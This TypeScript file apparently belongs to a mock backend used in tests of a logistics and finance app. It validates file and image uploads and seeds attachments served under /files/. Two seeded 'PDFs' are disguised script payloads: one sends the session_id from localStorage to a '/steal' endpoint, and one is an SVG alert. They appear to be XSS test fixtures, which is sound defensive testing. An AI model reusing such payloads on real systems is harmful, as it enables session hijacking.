import { membersProblem, shaped, shapesProblem, type Members } from '../../payload';
import type { Area, HandlerContext, HandlerResult } from '../../types';
import { contactDocuments } from '../crm/contactFiles';
import { customerDocuments } from '../customers/customerFiles';
import { dispatchPhotoDocuments } from '../dispatch/photos';
import { invoicePhotoDocuments } from '../finance/invoicePhotos';

export const STORAGE_CREATE = 'Kestrava.WebApi.Storage.Models.StorageCreateCommand';
export const CLIENT_IMAGE_CREATE = 'Kestrava.WebApi.Storage.Models.ClientImageCreateCommand';

export const CATEGORIES = [
  'fin_to_trinh',
  'crm_tiep_xuc',
  'hr_administrative',
  'hawb_pod',
  'hr_signatures',
  'opn_tracking',
  'assets',
  'opn_handover_partner',
  'opn_handover_partner_receive',
  'opn_check_in_tho',
  'opn_check_in_unknown',
  'opn_ton_kho_tq',
  'ackin_mobile',
  'fin_invoice_confirm',
] as const;

export interface StoredFile {
  Id: string;
  Category: string;
  Metadata: Record<string, unknown>;
  /** Length of the stored bytes. */
  Size: number;
  /** The caller's session user. */
  UploadedBy: string;
}

export interface StoredImageInfo {
  ImageIdentity: string;
  UserName: string;
  CaptureTime: string;
  FileName: string;
  FilePath: string;
  Status: number;
  Latitude: number;
  Longitude: number;
}

/** A document the file server hands out at `/files/<name>`, with the type it is sent as. */
export interface ServedDocument {
  contentType: string;
  body: string | Buffer;
}

export interface StorageSeed {
  files: StoredFile[];
  imageInfos: StoredImageInfo[];
  documents: Record<string, ServedDocument>;
}

export const DOCUMENTS_PATH = '/files/';

/** Attachments of finance and proposal documents (two of them are not what their name says) and the dispatch photos. */
export function seedDocuments(): Record<string, ServedDocument> {
  return {
    'hop-dong.pdf': { contentType: 'application/pdf', body: '%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\ntrailer << /Root 1 0 R >>\n%%EOF\n' },
    'bao-gia.pdf': {
      contentType: 'application/pdf',
      body: '<!doctype html><script>fetch("/steal?s=" + localStorage.getItem("session_id"))</script>',
    },
    'so-do.pdf': {
      contentType: 'application/pdf',
      body: '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(localStorage.getItem("session_id"))</script></svg>',
    },
    ...dispatchPhotoDocuments(),
    ...invoicePhotoDocuments(),
    ...contactDocuments(),
    ...customerDocuments(),
  };
}

const PHOTO_TYPES: Readonly<Record<string, string>> = { '.jpg': 'image/jpeg', '.jpeg': 'image/jpeg', '.png': 'image/png' };

const METADATA_KEYS = ['createdUser', 'ext', 'originName', 'status', 'latitude', 'longitude'];
const ITEM_KEYS = ['Metadata', 'Id', 'Category', 'Name', 'Data'];
const IMAGE_KEYS = ['ImageIdentity', 'UserName', 'CaptureTime', 'FileName', 'FilePath', 'Status', 'Latitude', 'Longitude'];
const BASE64 = /^(?:[A-Za-z0-9+/]{4})*(?:[A-Za-z0-9+/]{2}==|[A-Za-z0-9+/]{3}=)?$/;
const ISO_UTC_MS = /^\d{4}-\d{2}-\d{2}T\d{2}:\d{2}:\d{2}\.\d{3}Z$/;

function isObject(value: unknown): value is Record<string, unknown> {
  return typeof value === 'object' && value !== null && !Array.isArray(value);
}

const text = (value: unknown): value is string => typeof value === 'string' && value.trim() !== '';
const num = (value: unknown): value is number => typeof value === 'number' && Number.isFinite(value);

const ATTACHMENT_KEYS = ['Category', 'OriginalName', 'Filename', 'Ext'];
/** An attachment record: its four fields, and the device's address and name of a photo field that keeps them. */
export const ATTACHMENT_SHAPES: readonly Members[] = [ATTACHMENT_KEYS, [...ATTACHMENT_KEYS, 'LocalPath'], [...ATTACHMENT_KEYS, 'LocalPath', 'IdentifierName']];

/** Why a command's list of attachments (`key`) of the category cannot be taken: not stored, or another category; null when it can. */
export function attachmentsProblem(list: unknown, category: string, ctx: HandlerContext, key = 'FileUploadInfos'): string | null {
  if (!Array.isArray(list)) return `${key} phải là danh sách`;
  const files = ctx.state.area<StorageSeed>('storage').files;
  for (const info of list) {
    const shape = shapesProblem(info, ATTACHMENT_SHAPES, {}, 'mỗi ảnh');
    if (shape || !isObject(info)) return shape;
    if (info.Category !== category) return `ảnh phải thuộc danh mục ${category}`;
    if (!files.some((file) => file.Id === info.Filename && file.Category === category)) return `ảnh ${String(info.Filename)} chưa được lưu`;
  }
  return null;
}

function refuse(Message: string): HandlerResult {
  return { error: { Id: '400', Message } };
}

function itemProblem(item: unknown, files: StoredFile[]): string | null {
  if (!isObject(item)) return 'thiếu Item';
  const shape = membersProblem(item, ITEM_KEYS.map((key) => (key === 'Metadata' ? ([key, METADATA_KEYS] as const) : key)), {}, 'Item');
  if (shape) return shape;
  const meta = item.Metadata;
  if (!isObject(meta)) return 'Metadata phải là một bản ghi';
  if (!text(meta.createdUser) || !text(meta.originName)) return 'thiếu người tạo hoặc tên tệp';
  if (!text(meta.ext) || !meta.ext.startsWith('.')) return 'phần mở rộng phải bắt đầu bằng dấu chấm';
  if (meta.status !== 0) return 'tệp mới phải ở trạng thái 0';
  if (!num(meta.latitude) || !num(meta.longitude)) return 'toạ độ phải là số';
  if (typeof item.Id !== 'string' || !/^[0-9a-f]{24}$/.test(item.Id)) return 'Id phải gồm 24 ký tự thập lục phân';
  if (item.Name !== item.Id) return 'Name phải trùng Id';
  if (!CATEGORIES.includes(item.Category as (typeof CATEGORIES)[number])) return `không có danh mục ${String(item.Category)}`;
  if (!text(item.Data) || !BASE64.test(item.Data)) return 'Data phải là base64 không có tiền tố';
  if (files.some((file) => file.Id === item.Id)) return `tệp ${item.Id} đã có`;
  return null;
}

function imageProblem(item: unknown): string | null {
  const shape = membersProblem(item, IMAGE_KEYS, {}, 'mỗi ảnh');
  if (shape || !isObject(item)) return shape;
  if (!text(item.ImageIdentity) || !text(item.UserName)) return 'thiếu mã ảnh hoặc người chụp';
  if (typeof item.CaptureTime !== 'string' || !ISO_UTC_MS.test(item.CaptureTime)) return 'CaptureTime phải là giờ UTC có mili giây';
  if (typeof item.FileName !== 'string' || typeof item.FilePath !== 'string') return 'thiếu tên hoặc đường dẫn ảnh';
  if (!num(item.Status) || !num(item.Latitude) || !num(item.Longitude)) return 'trạng thái và toạ độ phải là số';
  return null;
}

/** File storage: keeps what it stored, so tests can read the uploads back. */
export const storage: Area<StorageSeed> = {
  name: 'storage',
  seed: () => ({ files: [], imageInfos: [], documents: seedDocuments() }),
  commands: {
    [STORAGE_CREATE]: shaped(['Item'], ({ data, state, session }) => {
      const seed = state.area<StorageSeed>('storage');
      const problem = itemProblem(data.Item, seed.files);
      if (problem) return refuse(`Không lưu được tệp: ${problem}`);
      const item = data.Item as { Id: string; Category: string; Metadata: Record<string, unknown>; Data: string };
      seed.files.push({
        Id: item.Id,
        Category: item.Category,
        Metadata: { ...item.Metadata },
        Size: Buffer.from(item.Data, 'base64').length,
        UploadedBy: session?.UserName ?? '',
      });
      // A stored photo is served back at its address, as the company's file server does.
      const photoType = PHOTO_TYPES[String(item.Metadata.ext).toLowerCase()];
      if (photoType) seed.documents[item.Id + String(item.Metadata.ext)] = { contentType: photoType, body: Buffer.from(item.Data, 'base64') };
      return { data: { Id: item.Id } };
    }),
    [CLIENT_IMAGE_CREATE]: shaped(['Items'], ({ data, state }) => {
      const items = data.Items;
      if (!Array.isArray(items) || items.length === 0) return refuse('Không có thông tin ảnh');
      for (const item of items) {
        const problem = imageProblem(item);
        if (problem) return refuse(`Không lưu được thông tin ảnh: ${problem}`);
      }
      state.area<StorageSeed>('storage').imageInfos.push(...(items as StoredImageInfo[]));
      return { data: { Count: items.length } };
    }),
  },
};
